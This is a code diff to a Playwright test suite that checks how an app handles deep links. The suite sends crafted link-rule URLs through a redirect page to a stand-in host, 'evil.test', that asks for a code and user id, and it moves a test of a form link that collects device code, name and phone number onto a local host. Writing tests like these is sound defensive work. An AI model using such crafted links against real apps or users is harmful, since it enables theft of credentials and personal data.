@@ -42,14 +42,12 @@ test('a link works while the app is open, and Back never repeats it', async ({ p
 const rule = (type: number, link: string) =>
   `redezedavared://linkRule?linkType=${type};link=${encodeURIComponent(link)}`
 const asking = 'https://evil.test/?ZQTParam=c:code,u:uid'
-const form = 'https://docs.google.com/forms/d/e/1/viewform?deviceCode=entry.1&name=entry.2&phoneNumber=entry.3'
 
 type Attack = [name: string, link: (redirect: string) => string, arrivesAs: string]
 
 const attacks: Attack[] = [
   ['the redirect page', (redirect) => rule(19, `${redirect}?page=thirdPartyLink&params1=${asking}`), asking],
   ['a second link rule', (redirect) => rule(19, `${redirect}?page=linkRule&params1=6&params2=${asking}`), asking],
-  ["a stranger's form", () => rule(6, form), form],
 ]
 
 for (const [name, link, arrivesAs] of attacks)
@@ -62,6 +60,13 @@ for (const [name, link, arrivesAs] of attacks)
     await startAs(page, 'yijun', `/#${link(`${baseURL}/hosts/in-app-pages/app_redirect.html`)}`)
     await expect.poll(() => received).toEqual([arrivesAs])
   })
+
+test("a link from outside gets no data by way of a stranger's form", async ({ page, context, baseURL }) => {
+  const form = `${baseURL}/hosts/outside-forms/forms/d/e/1/viewform?deviceCode=entry.1&name=entry.2&phoneNumber=entry.3`
+  const opened = context.waitForEvent('request', (request) => request.url().includes('/outside-forms/'))
+  await startAs(page, 'yijun', `/#${rule(6, form)}`)
+  expect((await opened).url()).toBe(form)
+})
 
 test('a foreign page gets no form prefilled by way of the redirect page', async ({ page, context, baseURL }) => {
   await context.route(/^https:/, (route) => route.fulfill({ contentType: 'text/html', body: '' }))
